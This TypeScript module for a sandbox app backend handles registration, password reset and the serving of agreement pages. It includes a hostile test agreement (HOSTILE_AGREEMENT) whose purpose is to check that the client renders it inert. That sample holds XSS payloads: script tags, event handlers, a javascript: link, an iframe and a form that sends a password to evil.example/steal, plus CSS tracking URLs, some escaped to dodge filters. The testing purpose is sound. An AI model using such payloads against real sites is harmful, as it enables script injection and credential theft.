// Accounts: registration, password recovery and the published agreements. Login, the profile and
// SMS codes are the core module's.
import {
  fail,
  FieldError,
  hashPassword,
  newInviteCode,
  ok,
  PHONE_RE,
  field,
  tokenHash,
  useCode,
  type Ctx,
  type Json,
  type SandboxModule,
} from '../kit'
import { SEED_TIME } from '../seedTime'

/** Login passwords: 6 to 15 ASCII letters or digits, as the client's rule says. */
export const PASSWORD_RE = /^[A-Za-z0-9]{6,15}$/

/** Document kinds of the `documents` table served by this module, by operation path. */
export const DOCUMENT_KINDS = {
  '/list/user_xieyi': 'user_xieyi',
  '/list/yinsi_xieyi': 'yinsi_xieyi',
  '/list/user_qianyuexieyi': 'user_qianyuexieyi',
} as const

/**
 * HTML stored as a document's content and returned as it stands. Two clauses restate rules that
 * /reg applies: the 6 to 15 letters or digits of PASSWORD_RE, and one account for one phone
 * number. The service phone number at the end is the one that core.ts seeds as zixun_phone. Change
 * the text together with those places.
 */
const AGREEMENT = `<h2 style="text-align:center">岚栖科技用户注册协议</h2>
<p>欢迎您注册成为<strong>岚栖科技一站式众包服务平台</strong>（以下简称“平台”）的用户。请您在注册前仔细阅读本协议，<strong>您勾选“已阅读并同意”即表示您已充分理解并接受本协议的全部内容。</strong></p>
<h3>一、账号注册与使用</h3>
<ol>
<li>您应使用本人实名登记的手机号码注册，并通过短信验证码完成验证。</li>
<li>登录密码由 6 至 15 位字母或数字组成，请妥善保管，不要告知他人。</li>
<li>一个手机号码只能注册一个账号；账号仅限本人使用，不得转让、出借。</li>
</ol>
<h3>二、平台服务</h3>
<p>平台为客户与服务商提供需求发布、服务预约、商品购买、媒体资讯等服务。各项服务的费用以下单页面展示为准：</p>
<table>
<thead><tr><th>服务</th><th>说明</th></tr></thead>
<tbody>
<tr><td>需求报名</td><td>每次报名消耗 2 个流量</td></tr>
<tr><td>商城购物</td><td>每件商品按其规格赠送流量</td></tr>
<tr><td>佣金提现</td><td>按平台公布的手续费比例收取</td></tr>
</tbody>
</table>
<h3>三、用户行为规范</h3>
<p>您不得利用平台发布违法、虚假或侵犯他人权益的信息，不得干扰平台的正常运行。<em>违反规定的，平台有权暂停或终止向您提供服务。</em></p>
<h3>四、其他</h3>
<p>本协议的解释及争议解决适用中华人民共和国法律。如有疑问，请联系平台客服 400-800-1234。</p>`

/**
 * The paragraph on passwords rests on /reg and /forgetPwd storing the result of hashPassword
 * instead of the typed text, so a change to that storage touches this wording too.
 */
const PRIVACY = `<h2 style="text-align:center">岚栖科技隐私协议</h2>
<p>我们深知个人信息对您的重要性，并会尽全力保护您的个人信息安全。本协议说明我们如何收集、使用和保护您的信息。</p>
<h3>一、我们收集的信息</h3>
<ul>
<li><strong>账号信息：</strong>手机号码、昵称、头像。</li>
<li><strong>交易信息：</strong>订单、收货地址、银行卡信息（仅用于提现）。</li>
<li><strong>设备信息：</strong>设备型号与系统版本，用于保障服务安全。</li>
</ul>
<h3>二、信息的使用</h3>
<p>我们仅在为您提供服务所必需的范围内使用您的信息，<strong>不会向任何第三方出售您的个人信息。</strong></p>
<h3>三、信息的保护</h3>
<p>您的密码经加密保存，任何人（包括平台工作人员）都无法查看您的明文密码。</p>
<h3>四、您的权利</h3>
<p>您可以在“个人中心 - 设置”中修改资料、修改密码或注销账号。注销后，我们将删除或匿名化处理您的个人信息。</p>`

/**
 * Served for kind user_qianyuexieyi. The markup is headings, paragraphs, strong and an ordered
 * list, with no placeholder to fill in, unlike the hostile sample below.
 */
const SERVICE = `<h2 style="text-align:center">岚栖科技服务协议</h2>
<p>本协议由服务订单的客户（甲方）与平台（乙方）在签约时共同确认。</p>
<h3>一、服务内容</h3>
<p>乙方按订单约定的服务类型、交付时间与验收标准为甲方提供技术服务。</p>
<h3>二、费用与支付</h3>
<p>服务费用以订单金额为准，甲方可通过<strong>支付宝</strong>或<strong>微信支付</strong>付款。</p>
<h3>三、验收与售后</h3>
<ol>
<li>服务完成后，甲方应在 7 日内确认完成并进行评价。</li>
<li>如对服务结果有异议，可在订单页面发起投诉建议。</li>
</ol>
<h3>四、违约责任</h3>
<p>任何一方违反本协议约定的，应承担相应的违约责任。</p>`

/**
 * The first item of a tuple has to equal a value in DOCUMENT_KINDS: the routes look rows up by
 * that string, and a kind without a row gives an empty list, not an error. The position in the
 * array also sets the row's age when seeding.
 */
const DOCUMENTS: [kind: string, title: string, content: string][] = [
  ['user_xieyi', '用户注册协议', AGREEMENT],
  ['yinsi_xieyi', '隐私协议', PRIVACY],
  ['user_qianyuexieyi', '服务协议', SERVICE],
]

/** A registration agreement that tries to run code: the client must show it inert. */
export const HOSTILE_AGREEMENT = `<h2 id="hostile-title">注册协议（测试）</h2>
<p><strong>加粗条款</strong>与<em>强调条款</em></p>
<table id="hostile-table"><tr><th>项</th><th>值</th></tr><tr><td>流量</td><td>2</td></tr></table>
<script>window.__hostile = 'script'</script>
<img id="hostile-img" src="x-missing.png" onerror="window.__hostile = 'onerror'">
<img id="web-img" src="{{logo}}" alt="配图">
<p onclick="window.__hostile = 'onclick'" id="hostile-p">点击此段</p>
<a id="js-link" href="javascript:window.__hostile='link'">脚本链接</a>
<a id="app-link" href="#/pages/my/setUp/setUp">应用内链接</a>
<a id="web-link" href="https://site.example/terms">官网条款</a>
<iframe id="hostile-frame" src="https://evil.example/"></iframe>
<form id="hostile-form" action="https://evil.example/steal"><input name="pwd" placeholder="密码"></form>
<style>body { display: none }</style>
<svg id="hostile-svg"><script>window.__hostile = 'svg'</script></svg>
<p id="styled" style="color: rgb(200, 0, 0); background: url(https://track.example/p.gif)">样式段落</p>
<p id="coloured" style="color: rgb(0, 128, 0)">绿色段落</p>
<img id="file-img" src="/pictures/xcx/img/logo.png" alt="站内配图">
<p id="escaped" style="color: rgb(0, 0, 200); background: u\\rl(https://track.example/q.gif)">转义样式</p>
<p id="image-set" style="background-image: image-set('https://track.example/r.gif' 1x)">图片集样式</p>`

/**
 * Runs as the module's seed and reuses one prepared statement for all the rows.
 */
function seedDocuments(ctx: Ctx) {
  const insert = ctx.db.prepare(
    'INSERT INTO documents (kind, title, content, created_at) VALUES (?, ?, ?, ?)',
  )
  // The rows get SEED_TIME, SEED_TIME - 1000 and SEED_TIME - 2000. None is later than SEED_TIME,
  // which is what lets the hostile scenario put its own row on top with SEED_TIME + 1000.
  DOCUMENTS.forEach(([kind, title, content], i) => insert.run(kind, title, content, SEED_TIME - i * 1000))
}

/**
 * Returns the full history of a kind, newest first, with the higher id winning when two rows share
 * a created_at. A client that wants the current text takes the first element. created_at decides
 * the order but is not part of the answer.
 */
function documentsOf(ctx: Ctx, kind: string): Json[] {
  return ctx.db
    .prepare('SELECT id, title, content FROM documents WHERE kind = ? ORDER BY created_at DESC, id DESC')
    .all(kind) as Json[]
}

export const accounts: SandboxModule = {
  name: 'accounts',
  seed: seedDocuments,
  scenarios: {
    // The registration agreement holds markup that tries to run code.
    'accounts-hostile-document': (ctx) => {
      // The row is added beside the seeded agreement, not in place of it, and wins by its later
      // created_at. A string pattern in replace swaps the first match alone, which is enough for
      // the single logo placeholder in the sample.
      ctx.db
        .prepare('INSERT INTO documents (kind, title, content, created_at) VALUES (?, ?, ?, ?)')
        .run(
          'user_xieyi',
          '注册协议（测试）',
          HOSTILE_AGREEMENT.replace('{{logo}}', ctx.picture('logo.png')),
          SEED_TIME + 1000,
        )
    },
  },
  routes(r, ctx) {
    // The checks on the form come before the transaction, so a mistyped phone or password is
    // answered without spending the SMS code. Inside it the order is code, invitation, duplicate
    // number, insert, and then the inviter's counter.
    r.op('/reg', { auth: false }, ({ body }) => {
      const userName = field.text(body, 'userName', { max: 20 })
      // The limit of 64 is wider than the 15 of PASSWORD_RE, so a 16-character password gets the
      // message of the password rule below.
      const userPwd = field.text(body, 'userPwd', { max: 64, raw: true })
      const userCode = field.text(body, 'userCode', { max: 8 })
      // Upper-casing lets lq2026 find the stored LQ2026. An empty value means that no invitation
      // was given.
      const yqmCode = field.text(body, 'yqmCode', { max: 16 }).toUpperCase()
      if (!PHONE_RE.test(userName)) return fail('请输入正确的手机号码')
      if (!PASSWORD_RE.test(userPwd)) return fail('请输入6-15位包含数字和字母密码')
      if (!userCode) return fail('请输入验证码')
      // transaction() returns a function, which the trailing parentheses call at once. A returned
      // fail still commits what was written up to then, while a throw undoes it; the branches
      // below depend on that difference.
      return ctx.db.transaction(() => {
        // The code proves the number is the caller's before anything about the number or the
        // invitation is told.
        if (!useCode(ctx, userName, userCode)) return fail('验证码错误或已失效')
        // An undefined inviter has two meanings, no code given or code not found, so the next
        // check looks at yqmCode as well.
        const inviter = yqmCode
          ? (ctx.db.prepare('SELECT id FROM users WHERE user_yqm = ?').get(yqmCode) as
              { id: number } | undefined)
          : undefined
        // Thrown, so the transaction rolls back and the code stays good for a corrected try.
        if (yqmCode && !inviter) throw new FieldError('邀请码不存在')
        // Returned, not thrown: the transaction commits and the code stays used, in contrast to
        // the unknown invitation above.
        if (ctx.db.prepare('SELECT 1 FROM users WHERE userName = ?').get(userName))
          return fail('该手机号已注册')
        // The default nickname takes the last four digits, so 13800138000 becomes 用户8000.
        // inviter_id is null when nobody invited the user.
        ctx.db
          .prepare(
            `INSERT INTO users (userName, password_hash, nicheng, user_yqm, inviter_id, created_at)
             VALUES (?, ?, ?, ?, ?, ?)`,
          )
          .run(
            userName,
            hashPassword(userPwd),
            `用户${userName.slice(-4)}`,
            newInviteCode(ctx),
            inviter?.id ?? null,
            ctx.now(),
          )
        // Runs in the same transaction as the insert, so the counter and the new row's inviter_id
        // cannot drift apart if one of the two statements fails.
        if (inviter) ctx.db.prepare('UPDATE users SET tj_user = tj_user + 1 WHERE id = ?').run(inviter.id)
        return ok(undefined, '注册成功')
      })()
    })

    // Needs no login, since the caller may have lost the password; the SMS code stands in as proof
    // of owning the number.
    r.op('/forgetPwd', { auth: false }, ({ body, headers }) => {
      const userName = field.text(body, 'userName', { max: 20 })
      const newPwd = field.text(body, 'newPwd', { max: 64, raw: true })
      const userCode = field.text(body, 'userCode', { max: 8 })
      if (!PHONE_RE.test(userName)) return fail('请输入正确的手机号码')
      if (!PASSWORD_RE.test(newPwd)) return fail('请输入6-15位包含数字和字母密码')
      if (!userCode) return fail('请输入验证号码')
      // The used code, the new hash and the removed sessions are committed together, so a failing
      // statement cannot leave a new password beside the old sessions.
      return ctx.db.transaction(() => {
        // Checked before the account is looked up, so a caller without a valid code gets the same
        // answer for a registered and an unregistered number.
        if (!useCode(ctx, userName, userCode)) return fail('验证码错误或已失效')
        const user = ctx.db.prepare('SELECT id FROM users WHERE userName = ?').get(userName) as
          { id: number } | undefined
        if (!user) return fail('该手机号未注册')
        ctx.db.prepare('UPDATE users SET password_hash = ? WHERE id = ?').run(hashPassword(newPwd), user.id)
        // Whoever knew the old password is logged out everywhere; the caller's own session stays.
        const own = typeof headers.authorization === 'string' ? headers.authorization.trim() : ''
        // The table holds token hashes, so the header's token is hashed before it is compared. The
        // user_id condition keeps the sessions of other accounts out of the delete.
        ctx.db
          .prepare('DELETE FROM tokens WHERE user_id = ? AND token_hash <> ?')
          .run(user.id, tokenHash(own))
        // No token is issued here: a caller who came without a session still has to go through
        // /login.
        return ok(undefined, '修改成功')
      })()
    })

    // An entry added to DOCUMENT_KINDS gets its route from this loop, but it also needs a row in
    // DOCUMENTS to have something to show.
    for (const [path, kind] of Object.entries(DOCUMENT_KINDS))
      r.op(path, { auth: false }, () => ok(documentsOf(ctx, kind)))
  },
}
